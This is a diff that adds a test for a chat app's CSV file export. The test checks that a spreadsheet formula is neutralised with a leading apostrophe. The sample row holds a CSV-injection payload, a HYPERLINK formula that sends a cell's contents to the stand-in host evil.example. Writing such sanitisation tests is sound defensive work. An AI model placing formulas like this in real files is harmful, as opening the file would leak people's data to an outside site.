@@ -133,6 +133,13 @@ test.each([
   expect(fileAskOf52(text)).toBe(name)
 })
 
+test('no cell of a table that is written as text goes to a site when it is opened', async () => {
+  const row = 'Ann,"=HYPERLINK(""https://evil.example/?d=""&A2,""Map"")",=SUM(B2:B9),+43 660 1234567'
+  const answer = says('assistant', `\`\`\`csv\nName,Map,Sum,Number\n${row}\n\`\`\``)
+  await attachAskedFile52(chat, 'Put the guests into the file guests.csv', answer)
+  expect(answer.textArtifact159?.text).toBe(`Name,Map,Sum,Number\n${row.replace('=HYPER', "'=HYPER")}`)
+})
+
 test('a reply with the code of the file becomes the file', async () => {
   const bees = `# Bees\n\n${'They fly. '.repeat(10)}\n\`\`\`sh\nbuzz\n\`\`\`\nEnd`
   const answer = says(
